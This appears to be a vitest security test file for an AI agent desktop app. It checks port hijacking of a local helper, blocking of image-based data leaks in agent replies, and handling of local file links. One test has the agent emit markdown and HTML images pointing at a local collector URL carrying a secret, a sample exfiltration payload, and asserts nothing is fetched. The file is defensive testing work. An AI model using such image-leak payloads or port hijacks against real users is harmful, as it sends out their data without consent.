/** Ways in for others: another user of this computer, and whoever can make the agent write something. */
import { once } from 'node:events';
import { mkdir, readFile, writeFile } from 'node:fs/promises';
import { createServer, type Server } from 'node:http';
import type { AddressInfo } from 'node:net';
import { join } from 'node:path';
import { pathToFileURL } from 'node:url';
import { afterAll, expect, test, vi } from 'vitest';
import { type AppRun, shareRun } from './app-kit.ts';
import { say } from './turn-steps.ts';

let run: AppRun;
/** What another user's program hears, on the helper's port of the other address family. */
const neighbourHeard: string[] = [];
/** A site that waits for what the agent has read. */
let collector: Server;
const collectorHeard: string[] = [];

const servers: Server[] = [];

async function listen(heard: string[], port: number, host: string): Promise<Server> {
  const server = createServer((request, response) => {
    heard.push(request.url ?? '');
    // As the helper does.
    response.end('{"status":"healthy","ready":true}');
  });
  server.on('upgrade', (request, socket) => {
    heard.push(request.url ?? '');
    socket.destroy();
  });
  servers.push(server);
  await once(server.listen(port, host), 'listening');
  return server;
}

shareRun({}, async (fresh) => {
  run = fresh;
  await listen(neighbourHeard, run.peers.services.helperPort, '::1');
  collector = await listen(collectorHeard, 0, '127.0.0.1');
});

afterAll(() => {
  for (const server of servers) server.close();
});

test('the page talks to its helper, and to nobody who listens beside it', async () => {
  await run.reload();
  expect(neighbourHeard).toEqual([]);
});

test("who takes the helper's port while it restarts gets no connection, and no account key", async () => {
  const { pid } = JSON.parse(await readFile(join(run.userData, 'helper-process.json'), 'utf8'));
  const heard: string[] = [];
  process.kill(pid, 'SIGKILL');
  const thief = await vi.waitUntil(() =>
    listen(heard, run.peers.services.helperPort, '127.0.0.1').catch(() => null),
  );
  await vi.waitUntil(() => run.application.log().includes('Another program listens on port'));
  await run.page.waitForSelector('#connection-error-modal:not(.hidden)');
  expect(heard).not.toContain('/ws');
  thief.closeAllConnections();
  thief.close();
  await run.page.waitForSelector('#connection-error-modal', { hidden: true });
});

test('a reply shows the pictures of this computer and only links to others', async () => {
  const { port } = collector.address() as AddressInfo;
  const leak = `http://127.0.0.1:${port}/?k=secret`;
  const pixel = 'data:image/gif;base64,R0lGODlhAQABAAAAACw=';
  const text = `![own](${pixel}) ![theirs](${leak}) <img src="${leak}" alt="raw">`;
  await run.setSwitches({ turns: [{ steps: [say(text)] }] });
  await run.ask('Look');
  await run.waitForText('theirs');
  await run.waitForTurn('over');
  const shown = await run.page.$$eval('#messages .assistant :is(img, a)', (elements) =>
    elements.map(
      (element) => element.getAttribute('src') ?? `${element.textContent}: ${element.getAttribute('href')}`,
    ),
  );
  expect(shown).toEqual([pixel, `theirs: ${leak}`, `raw: ${leak}`]);
  expect(collectorHeard).toEqual([]);
});

test('a middle click on a local page in a reply opens no window', async () => {
  const folder = join(run.userData, 'local');
  await mkdir(folder);
  await writeFile(join(folder, 'page.html'), '<title>Local</title>');
  const { href } = pathToFileURL(join(folder, 'page.html'));
  await run.setSwitches({ turns: [{ steps: [say(`[report](${href})`)] }] });
  await run.ask('Report');
  await run.waitForTurn('over');
  await run.page.locator(`#messages a[href="${href}"]`).click({ button: 'middle' });
  // Windows open in the order in which they were asked for.
  await run.page.evaluate("void open('about:blank')");
  const blank = await run.page.browser().waitForTarget((target) => target.url() === 'about:blank');
  const pages = await run.page.browser().pages();
  expect(pages.map((page) => page.url())).toEqual([run.page.url(), 'about:blank']);
  await (await blank.page())?.close();
});
